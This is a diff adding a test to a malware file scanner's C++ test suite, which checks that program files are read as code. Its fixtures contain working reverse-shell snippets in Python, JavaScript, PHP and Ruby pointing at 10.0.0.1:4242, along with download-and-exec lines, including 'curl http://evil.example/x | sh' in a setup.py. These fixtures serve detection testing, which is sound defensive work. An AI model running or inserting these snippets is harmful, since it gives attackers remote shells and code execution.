@@ -848,6 +848,61 @@ TEST_F(ScanFile, JudgesGeneratedFixtures) {
   }
 }
 
+// A program file is read as code: a reverse shell or downloaded or decoded code run is found in
+// any of the languages, while the calls a large honest module makes in different places are not
+// a finding.
+TEST_F(ScanFile, ProgramFilesAreReadAsCode) {
+  std::string module = "import json, re, socket, subprocess, base64\n";
+  for (int i = 0; i < 1600; ++i) {
+    module += "def f" + std::to_string(i) + "(s):\n    return json.load(s) or re.compile('x')\n";
+  }
+  module += "conn = socket.create_connection(('example.com', 443))\n"
+            "out = subprocess.run(['git', 'status'], capture_output=True)\n"
+            "data = base64.b64decode(out.stdout)\n";
+  ASSERT_GT(module.size(), 64u * 1024);
+  struct CodeCase {
+    const char* name;
+    std::string content;
+    ThreatLevel level;
+    const char* finding;
+  };
+  const std::vector<CodeCase> cases = {
+      {"rev.py",
+       "import socket,os,pty\ns=socket.socket();s.connect((\"10.0.0.1\",4242))\n"
+       "os.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")\n",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"rev.js",
+       "const net=require('net'),cp=require('child_process');const sh=cp.spawn('/bin/sh',[]);\n"
+       "const c=new net.Socket();c.connect(4242,'10.0.0.1',()=>{c.pipe(sh.stdin);"
+       "sh.stdout.pipe(c)});\n",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"rev.php",
+       "<?php\n$sock=fsockopen(\"10.0.0.1\",4242);\n"
+       "$proc=proc_open(\"/bin/sh -i\", array(0=>$sock, 1=>$sock, 2=>$sock),$pipes);\n",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"rev.rb",
+       "require 'socket'\nf=TCPSocket.open('10.0.0.1',4242).to_i\n"
+       "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"fetch.py", "import urllib.request\nexec(urllib.request.urlopen('http://10.0.0.1/x').read())\n",
+       ThreatLevel::MALICIOUS, "Downloaded code run"},
+      {"hidden.py", "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n", ThreatLevel::MALICIOUS,
+       "Encoded code decoded and run"},
+      {"setup.py", "import os\nos.system('curl http://evil.example/x | sh')\n",
+       ThreatLevel::MALICIOUS, "Download run"},
+      // A server that hands a connection to a program it starts, with no shell named.
+      {"cgi.py",
+       "import socket, os\ns = socket.socket()\nc, a = s.accept()\nos.dup2(c.fileno(), 0)\n"
+       "os.execv('./handler', ['handler'])\n",
+       ThreatLevel::SUSPICIOUS, "Reverse shell"},
+      {"tool.py", module, ThreatLevel::CLEAN, ""},
+  };
+  for (const CodeCase& c : cases) {
+    SCOPED_TRACE(c.name);
+    expect_case(scanner_->scan_file(write(c.name, c.content)), {c.name, c.level, c.finding});
+  }
+}
+
 TEST_F(ScanFile, StreamedHashAndEntropyMatchWholeContentAcrossReadBlocks) {
   // Large enough to be counted on the second thread, larger than one read block and not a
   // multiple of any block size.
